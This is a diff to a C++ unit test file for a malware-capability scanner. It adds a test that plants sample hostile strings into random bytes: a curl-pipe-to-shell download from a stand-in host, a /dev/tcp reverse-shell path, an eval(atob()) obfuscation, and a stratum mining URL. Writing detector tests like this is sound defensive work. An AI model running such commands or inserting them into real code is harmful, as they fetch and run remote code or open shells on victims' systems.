@@ -4,6 +4,7 @@
 
 #include <gtest/gtest.h>
 
+#include <cstring>
 #include <map>
 #include <random>
 #include <set>
@@ -238,6 +239,33 @@ TEST(CapScanner, SameBytesSameEvidenceWhateverTheWriteSizes) {
   EXPECT_EQ(std::get<4>(want), (std::set<std::string>{"downloads.example.org"}));
   EXPECT_GT(std::get<5>(want), 100);
   for (size_t piece : {1000, 1, 4093, 65536, 1 << 20}) EXPECT_EQ(evidence(piece), want) << piece;
+}
+
+// A stream said not to be text keeps no counts and no hidden-character
+// figures, and finds every power, trigger, first hit and host as before.
+TEST(CapScanner, NotTextChangesNoFinding) {
+  std::string bytes(300000, '\0');
+  std::mt19937 rng(11);
+  for (auto& c : bytes) c = static_cast<char>(rng() & 0xFF);
+  const char* planted[] = {"curl -s http://pool.example.net/x | sh\n", "/dev/tcp/10.0.0.1/4444", "eval(atob(x))",
+                           "zero\u200bwidth", "stratum+tcp://a.example.com:3333"};
+  for (size_t i = 0; i < std::size(planted); ++i) bytes.replace(1000 + i * 65000, std::strlen(planted[i]), planted[i]);
+  CapScanner plain, notText;
+  notText.NotText();
+  for (size_t at = 0; at < bytes.size(); at += 70000) {
+    plain.Write(std::string_view(bytes).substr(at, 70000));
+    notText.Write(std::string_view(bytes).substr(at, 70000));
+  }
+  EXPECT_GE(plain.caps().size(), 4u);
+  EXPECT_EQ(notText.caps(), plain.caps());
+  EXPECT_EQ(notText.triggers(), plain.triggers());
+  EXPECT_EQ(notText.firstHits(), plain.firstHits());
+  EXPECT_EQ(notText.hosts, plain.hosts);
+  EXPECT_EQ(notText.bytes, plain.bytes);
+  EXPECT_FALSE(plain.counts().empty());
+  EXPECT_TRUE(notText.counts().empty());
+  EXPECT_GT(plain.zeroWide, 0);
+  EXPECT_EQ(notText.zeroWide, 0);
 }
 
 TEST(CapScanner, PdfTestAndDocAutorunGate) {
